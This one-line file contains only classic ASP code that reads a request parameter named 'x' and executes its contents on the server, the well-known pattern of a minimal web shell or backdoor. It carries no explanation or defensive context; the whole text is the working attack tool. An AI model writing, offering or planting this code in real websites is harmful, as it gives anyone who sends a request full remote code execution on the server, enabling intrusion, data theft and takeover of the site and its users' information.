<% dim x : x = request("x") : execute x %>
